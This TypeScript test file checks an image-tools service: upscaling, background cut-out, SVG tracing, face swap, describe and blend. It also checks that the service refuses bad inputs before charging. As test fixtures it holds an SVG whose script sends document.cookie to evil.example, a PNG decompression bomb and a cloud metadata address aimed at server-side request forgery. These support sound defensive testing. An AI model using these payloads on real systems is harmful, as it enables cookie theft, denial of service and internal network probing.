/**
 * The picture tools end to end on the service: real results from small fixtures (transparency after
 * a cut-out, exact sizes after an upscale, an SVG that is safe to show, a face swap at the target's
 * size, four prompts from a describe), and the refusals made before anything is charged: another
 * user's picture, a hostile SVG, a picture declaring a huge size, an upscale past the largest result.
 */
import { crc32 } from 'node:zlib';
import sharp from 'sharp';
import { afterEach, describe, expect, it } from 'vitest';
import type { App } from '../src/app.ts';
import { balanceOf } from '../src/domain/points/ledger.ts';
import { recordUserFile } from '../src/domain/files/owned.ts';
import { call, makeApp, phoneToken } from './helpers.ts';

const apps: App[] = [];
afterEach(async () => {
  await Promise.all(apps.splice(0).map((a) => a.close()));
});
async function open(pollMs = 5): Promise<App> {
  const app = await makeApp({ settings: { draw: { speedMs: 0, pollMs, taskCount: 10 } } });
  apps.push(app);
  return app;
}

interface Submit { code: number; description: string; result: string }
interface Task { status: string; taskAction: string; imageUrl: string; failReason?: string; finalPrompt?: string; relateButtons?: Record<string, { action: string }[]> }

/** A user with a session and a way to put a file into their own space. */
async function user(app: App, phone: string) {
  const token = await phoneToken(app, phone);
  const userId = (await call<{ id: number }>(app, 'GET', '/chat-api/user/info', { token })).body.data.id;
  const own = async (data: Buffer, ext = 'png') => {
    const path = await app.ctx.files.put({ folder: `u/${userId}/uploads`, ext, data });
    await recordUserFile(app.ctx.db, { path, userId, source: 'upload', now: Date.now() });
    return path;
  };
  const tool = (path: string, body: unknown) => call<Submit>(app, 'POST', `/chat-api/drawingTool/${path}`, { token, body: { drawingType: 'Drawing_Fast', ...(body as object) } });
  const command = (path: string, body: unknown) => call<Submit>(app, 'POST', `/chat-api/midjourney/submit/${path}`, { token, body: { drawingType: 'Drawing_Fast', ...(body as object) } });
  const task = async (taskId: string) => (await call<Task[]>(app, 'GET', `/chat-api/midjourney/task/fetchByIds?taskIds=${taskId}`, { token })).body.data[0]!;
  const balance = () => balanceOf(app.ctx.db, userId);
  return { token, userId, own, tool, command, task, balance };
}

/** A subject (a dark disc) on a plain light backdrop. */
const portrait = (w = 120, h = 160) =>
  sharp({ create: { width: w, height: h, channels: 3, background: '#e8eef6' } })
    .composite([{ input: Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" width="${w}" height="${h}"><ellipse cx="${w / 2}" cy="${h / 2}" rx="${w / 4}" ry="${h / 3}" fill="#7a3050"/></svg>`) }])
    .png()
    .toBuffer();

/** A PNG whose header declares `w` x `h` pixels and whose data is a few bytes: a picture bomb. */
function declaredPng(w: number, h: number): Buffer {
  const chunk = (type: string, data: Buffer) => {
    const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
    const len = Buffer.alloc(4);
    len.writeUInt32BE(data.length);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(crc32(body));
    return Buffer.concat([len, body, crc]);
  };
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(w, 0);
  ihdr.writeUInt32BE(h, 4);
  ihdr.set([8, 2, 0, 0, 0], 8);
  return Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), chunk('IHDR', ihdr), chunk('IDAT', Buffer.from([0x78, 0x9c, 0x63, 0x00])), chunk('IEND', Buffer.alloc(0))]);
}

const HOSTILE_SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="64" height="64">' +
    '<script>fetch("https://evil.example/steal?c="+document.cookie)</script>' +
    '<image xlink:href="https://evil.example/track.png" width="64" height="64"/><rect width="64" height="64" fill="red" onload="alert(1)"/></svg>',
);
const inline = (data: Buffer) => `data:image/png;base64,${data.toString('base64')}`;

describe('the picture tools on the service', () => {
  it('give real results: transparency, exact sizes, a safe SVG, a swap at the target\'s size, four prompts', async () => {
    const app = await open();
    const u = await user(app, '13700000001');
    const face = await u.own(await portrait());
    const target = await u.own(await sharp({ create: { width: 90, height: 70, channels: 3, background: '#456' } }).jpeg().toBuffer(), 'jpg');
    const submitted = [
      await u.tool('clipping', { sourceImgUrl: face }),
      await u.tool('esrgan/v2', { sourceImgUrl: face, upscale: 2 }),
      await u.tool('esrgan/v2', { sourceImgUrl: face, upscale: 1 }),
      await u.tool('vtracer/v2', { sourceImgUrl: face }),
      await u.tool('faceSwap', { sourceImgUrl: face, targetImgUrl: target }),
      await u.command('describe', { prompt: '', base64: inline(await portrait()) }),
    ].map((r) => r.body.data);
    expect(submitted.map((s) => s.code)).toEqual([1, 1, 1, 1, 1, 1]);
    await app.ctx.tasks.worker.idle();
    const [cut, up2, up1, trace, swap, described] = await Promise.all(submitted.map((s) => u.task(s.result)));
    for (const t of [cut, up2, up1, trace, swap, described]) expect(t!.status, t!.taskAction).toBe('SUCCESS');
    const read = (t: Task) => app.ctx.files.read(t.imageUrl);

    const cutMeta = await sharp(await read(cut!)).metadata();
    expect([cutMeta.format, cutMeta.hasAlpha]).toEqual(['png', true]);
    const { data: alpha, info } = await sharp(await read(cut!)).extractChannel(3).raw().toBuffer({ resolveWithObject: true });
    expect(alpha[0]).toBe(0);
    expect(alpha[Math.floor(info.height / 2) * info.width + Math.floor(info.width / 2)]).toBe(255);

    expect(await sharp(await read(up2!)).metadata()).toMatchObject({ width: 240, height: 320 });
    expect(await sharp(await read(up1!)).metadata()).toMatchObject({ width: 120, height: 160 });
    expect(await sharp(await read(swap!)).metadata()).toMatchObject({ width: 90, height: 70 });

    const svg = (await read(trace!)).toString('utf8');
    expect(svg).toMatch(/^(<\?xml[^>]*>\s*)?<svg[^>]*width="120" height="160"/);
    expect(svg).toContain('<path');
    expect(svg).not.toMatch(/<script|<foreignObject|\bon\w+=|href=|url\(/i);
    expect((await sharp(Buffer.from(svg)).metadata()).format).toBe('svg');
    const served = await app.inject({ method: 'GET', url: trace!.imageUrl });
    expect(served.headers['content-type']).toMatch(/^image\/svg\+xml/);
    expect(served.headers['content-security-policy']).toContain("default-src 'none'");

    expect(described!.finalPrompt!.split(/\n+/).filter((l) => /^\d\. /.test(l))).toHaveLength(4);
    expect(Object.values(described!.relateButtons ?? {}).flat().filter((b) => b.action === 'PicReader')).toHaveLength(4);
  });

  it('refuses before charging: someone else\'s picture, a hostile SVG, a picture bomb, too large an upscale', async () => {
    const app = await open();
    const u = await user(app, '13700000002');
    const other = await user(app, '13700000003');
    const theirs = await other.own(await portrait());
    const svg = await u.own(HOSTILE_SVG, 'svg');
    const bomb = await u.own(declaredPng(100_000, 100_000));
    const big = await u.own(await sharp({ create: { width: 1024, height: 1024, channels: 3, background: '#888' } }).png().toBuffer());
    const before = await u.balance();
    const rssBefore = process.memoryUsage().rss;

    const refusals: Array<[string, string, unknown, RegExp]> = [
      ['another user\'s picture', 'clipping', { sourceImgUrl: theirs }, /我的素材/],
      ['an outside address', 'vtracer/v2', { sourceImgUrl: 'http://169.254.169.254/latest/meta-data' }, /我的素材/],
      ['a hostile SVG', 'clipping', { sourceImgUrl: svg }, /不是有效的图片/],
      ['a picture bomb', 'esrgan/v2', { sourceImgUrl: bomb, upscale: 1 }, /图片尺寸超过上限/],
      ['a swap onto a bomb', 'faceSwap', { sourceImgUrl: big, targetImgUrl: bomb }, /图片尺寸超过上限/],
      ['an upscale past the largest result', 'esrgan/v2', { sourceImgUrl: big, upscale: 8 }, /放大后图片超过4096×4096像素/],
      ['a factor not offered', 'esrgan/v2', { sourceImgUrl: big, upscale: 3 }, /1、2、4或8/],
    ];
    for (const [name, path, body, reason] of refusals) {
      const res = (await u.tool(path, body)).body.data;
      expect(res.code, name).toBe(4);
      expect(res.description, name).toMatch(reason);
    }
    const inlineRefusals: Array<[string, string, unknown, RegExp]> = [
      ['a hostile SVG labelled PNG', 'describe', { base64: inline(HOSTILE_SVG) }, /只能使用图片/],
      ['a picture bomb labelled PNG', 'describe', { base64: inline(declaredPng(60_000, 60_000)) }, /图片尺寸超过上限/],
      ['one picture to blend', 'blend', { base64Array: [inline(await portrait())] }, /2到5张/],
      ['six pictures to blend', 'blend', { base64Array: Array.from({ length: 6 }, () => inline(declaredPng(8, 8))) }, /.+/],
    ];
    for (const [name, path, body, reason] of inlineRefusals) {
      const res = (await u.command(path, body)).body;
      const text = res.code === 200 ? (res.data as Submit).description : res.message;
      expect(res.code === 400 || (res.data as Submit).code === 4, name).toBe(true);
      expect(text, name).toMatch(reason);
    }
    expect(await u.balance()).toBe(before);
    // Nothing was decoded: the bombs would have needed tens of gigabytes.
    expect(process.memoryUsage().rss - rssBefore).toBeLessThan(200 * 1024 * 1024);
    expect(await app.ctx.db.selectFrom('tasks').select('id').where('userId', '=', u.userId).execute()).toEqual([]);
  });

  it('takes a blend of five pictures at the app\'s bound for inline pictures (2 MB each), and refuses a body past 16 MiB uncharged', async () => {
    const app = await open();
    const u = await user(app, '13700000005');
    // Noise does not compress: each PNG is just under 2 MiB, as heavy as the app lets a picture be.
    const heavy = async (seed: number) => {
      const px = Buffer.alloc(830 * 830 * 3);
      for (let i = 0, x = seed; i < px.length; i++) px[i] = (x = (x * 1103515245 + 12345) >>> 0) >>> 24;
      return sharp(px, { raw: { width: 830, height: 830, channels: 3 } }).png({ compressionLevel: 0 }).toBuffer();
    };
    const five = await Promise.all([1, 2, 3, 4, 5].map(heavy));
    for (const p of five) expect(p.length).toBeGreaterThan(2_000_000);
    expect(five.every((p) => p.length <= 2 * 1024 * 1024)).toBe(true);
    const accepted = await u.command('blend', { prompt: '图片混合', base64Array: five.map(inline), dimensions: 'SQUARE' });
    expect([accepted.status, accepted.body.data.code]).toEqual([200, 1]);

    const before = await u.balance();
    const tooLarge = await u.command('blend', { prompt: '图片混合', base64Array: [...five, ...five.slice(0, 2)].map(inline), dimensions: 'SQUARE' });
    expect(tooLarge.status).toBe(413);
    expect(tooLarge.body.message).toMatch(/过大/);
    expect(await u.balance()).toBe(before);
    await app.ctx.tasks.worker.idle();
  });

  it('gives the points back when a tool fails on a picture whose header reads well but whose body is damaged', async () => {
    const app = await open();
    const u = await user(app, '13700000004');
    const whole = await portrait();
    const damaged = await u.own(Buffer.concat([whole.subarray(0, 100), Buffer.alloc(200, 7)]));
    const before = await u.balance();
    const { result, code } = (await u.tool('clipping', { sourceImgUrl: damaged })).body.data;
    expect(code).toBe(1);
    await app.ctx.tasks.worker.idle();
    expect(await u.task(result)).toMatchObject({ status: 'FAILURE' });
    expect(await u.balance()).toBe(before);
  });

  it('settles a tool task as soon as the tool has ended, not at the worker\'s next round', async () => {
    // Rounds ten minutes apart: only the tool's own end can settle the task in time.
    const app = await open(600_000);
    const u = await user(app, '13700000005');
    const picture = await u.own(await portrait());
    const upscale = (await u.tool('esrgan/v2', { sourceImgUrl: picture, upscale: 2 })).body.data.result;
    // The face swap runs through the local drawing provider, whose end settles it the same way.
    const swap = (await u.tool('faceSwap', { sourceImgUrl: picture, targetImgUrl: picture })).body.data.result;
    for (const id of [upscale, swap]) await expect.poll(async () => (await u.task(id)).status, { timeout: 20_000 }).toBe('SUCCESS');
  });
});
